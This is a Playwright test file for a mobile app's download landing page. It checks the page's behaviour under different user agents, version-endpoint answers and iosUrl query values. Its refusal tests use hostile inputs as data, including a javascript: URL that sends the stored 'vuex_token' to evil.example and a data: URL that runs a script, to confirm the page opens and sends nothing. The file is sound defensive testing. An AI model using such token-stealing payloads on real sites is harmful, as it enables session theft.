/*
 * Opens the download landing page in a browser under different user agents and version answers,
 * and checks what it opens or shows. Tests set the version endpoint's answer or the iosUrl query
 * before the page loads, because the page acts on them by itself. Recorders for requests,
 * downloads and dialogs are attached before that too, so nothing early is missed. Refused package
 * addresses and iosUrl values go through one shared set of checks, made after the reminder delay
 * has passed.
 */
import type { Page } from '@playwright/test'
import { APP, BACKEND } from './ports'
import { expect, expectPath, test, TOKENS, topPage } from './fixtures'

/**
 * Serves both as a package address and as an iosUrl. Were the page to run it, the fetch would go
 * to a host that outsideRequests records.
 */
const STEAL = "javascript:fetch('https://evil.example/?t='+localStorage.getItem('vuex_token'))"

/** Addresses of requests that left the app and the demo backend. */
function outsideRequests(page: Page): string[] {
  // The returned array is live: the listener goes on adding to it after the return, so callers
  // take it before openApp and compare it at the end.
  const outside: string[] = []
  page.on('request', (request) => {
    const url = request.url()
    if (!url.startsWith(APP) && !url.startsWith(BACKEND) && !url.startsWith('data:')) outside.push(url)
  })
  return outside
}

/** The landing page opened nothing and shows nothing. */
async function expectNothingOpened(page: Page, outside: string[]) {
  // Checks for absence pass at once, so they must come after the 1500 ms at which the reminder
  // would appear; 1800 ms leaves 300 to spare.
  await page.waitForTimeout(1800)
  expect(outside).toEqual([])
  expect(page.url().startsWith(APP)).toBe(true)
  // An in-app address such as '#/pages/oldPeople/index' leaves the APP prefix in place, so the
  // check above would not notice it; the path is compared as well.
  await expectPath(page, '/pages/downreport/index')
  await expect(page.getByTestId('download-guide')).toHaveCount(0)
  await expect(page.locator('.van-dialog')).toHaveCount(0)
}

test.describe('download landing page', () => {
  test.describe('inside WeChat', () => {
    test.use({
      userAgent:
        'Mozilla/5.0 (Linux; Android 13; Pixel 7) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/130.0 Mobile Safari/537.36 MicroMessenger/8.0.47',
    })

    test('shows only the guide picture and opens nothing', async ({ page, backend, openApp }) => {
      await backend.override({
        path: '/zephan/system/appVersion/get',
        body: {
          status: 200,
          msgs: null,
          data: { futureVersion: '1.0.17', versionCode: 117, versionAddress: '' },
        },
      })
      await openApp({ path: '/pages/downreport/index' })
      await backend.waitForRequest('/zephan/system/appVersion/get')
      await page.waitForTimeout(1800)
      await expect(page.getByTestId('download-guide')).toBeVisible()
      await expect(page.locator('.van-dialog')).toHaveCount(0)
      await expect(topPage(page).locator('.van-nav-bar')).toHaveCount(0)
      await expectPath(page, '/pages/downreport/index')
    })
  })

  test('on Android the Android package downloads', async ({ page, backend, openApp }) => {
    await backend.override({
      path: '/zephan/system/appVersion/get',
      body: {
        status: 200,
        msgs: null,
        data: { versionCode: 117, versionAddress: `${BACKEND}/app/package/orvessa-1.0.17.apk` },
      },
    })
    // Started but not awaited here: the download may begin while openApp is still running, and
    // awaiting it at this point would block before the page is opened.
    const download = page.waitForEvent('download')
    await openApp({ path: '/pages/downreport/index' })
    expect((await download).suggestedFilename()).toBe('orvessa-1.0.17.apk')
    await expect(page.getByTestId('download-guide')).toHaveCount(0)
  })

  // Each pair becomes a test of its own. The relative path is that of the package that downloads
  // above, without BACKEND in front, so only the missing host sets it apart.
  for (const [name, versionAddress] of [
    ['javascript:', STEAL],
    ['plain http: to another machine', 'http://evil.example/app.apk'],
    ['a relative path', '/app/package/orvessa-1.0.17.apk'],
  ] as const) {
    test(`a package address of ${name} opens nothing and shows nothing`, async ({
      page,
      backend,
      openApp,
    }) => {
      const outside = outsideRequests(page)
      await backend.override({
        path: '/zephan/system/appVersion/get',
        body: { status: 200, msgs: null, data: { versionCode: 117, versionAddress } },
      })
      await openApp({ token: TOKENS.elder, path: '/pages/downreport/index' })
      await backend.waitForRequest('/zephan/system/appVersion/get')
      await expectNothingOpened(page, outside)
    })
  }

  test('on Android without a package address it says 未获取到下载地址', async ({
    page,
    backend,
    openApp,
  }) => {
    await backend.override({
      path: '/zephan/system/appVersion/get',
      body: { status: 200, msgs: null, data: { versionCode: 117, versionAddress: '' } },
    })
    await openApp({ path: '/pages/downreport/index' })
    const dialog = page.locator('.van-dialog')
    await expect(dialog.locator('.van-dialog__header')).toHaveText('提示')
    await expect(dialog.getByText('未获取到下载地址')).toBeVisible()
    await expect(dialog.locator('.van-dialog__cancel')).toHaveCount(0)
  })
})

test.describe('download landing page on an iPhone', () => {
  test.use({
    userAgent:
      'Mozilla/5.0 (iPhone; CPU iPhone OS 17_4 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.4 Mobile/15E148 Safari/604.1',
  })

  test('opens the iosUrl of the query and reminds after 1500 ms; 前往 opens it again', async ({
    page,
    backend,
    openApp,
  }) => {
    const store = 'https://apps.apple.com/app/id1234567890'
    const opened: string[] = []
    // The store answers "no content", so the page stays and the reminder can be seen.
    await page.route('https://apps.apple.com/**', async (route) => {
      opened.push(route.request().url())
      await route.fulfill({ status: 204 })
    })
    await backend.override({
      path: '/zephan/system/appVersion/get',
      body: {
        status: 200,
        msgs: null,
        data: {
          versionCode: 117,
          versionAddress: 'http://x/app.apk',
          appStoreUrl: 'https://apps.apple.com/other',
        },
      },
    })
    // The query, versionAddress and appStoreUrl hold three different addresses, so finding store
    // in opened shows that the query wins.
    await openApp({ path: `/pages/downreport/index?iosUrl=${encodeURIComponent(store)}` })
    await expect.poll(() => opened).toEqual([store])
    await expect(page.getByTestId('download-guide')).toHaveCount(0)
    const dialog = page.locator('.van-dialog')
    await expect(dialog.getByText('如未自动跳转，请点击前往 App Store')).toBeVisible({ timeout: 3000 })
    await expect(dialog.locator('.van-dialog__header')).toHaveText('提示')
    await dialog.getByRole('button', { name: '前往' }).click()
    await expect.poll(() => opened).toEqual([store, store])
  })

  for (const [name, iosUrl] of [
    ['javascript: reading the token', STEAL],
    ['data:', 'data:text/html,<script>alert(1)</script>'],
    ['plain http: to another machine', 'http://evil.example/app'],
    ['an app page', '#/pages/oldPeople/index'],
  ] as const) {
    test(`an iosUrl of ${name} opens nothing and shows nothing`, async ({ page, backend, openApp }) => {
      const outside = outsideRequests(page)
      let dialogs = 0
      // Playwright dismisses a dialog by itself when nothing listens, and an alert would then
      // leave no trace. This counter catches the one in the data: row, whose address
      // outsideRequests leaves out.
      page.on('dialog', () => dialogs++)
      await openApp({
        token: TOKENS.elder,
        path: `/pages/downreport/index?iosUrl=${encodeURIComponent(iosUrl)}`,
      })
      await backend.waitForRequest('/zephan/system/appVersion/get')
      await expectNothingOpened(page, outside)
      expect(dialogs).toBe(0)
    })
  }
})
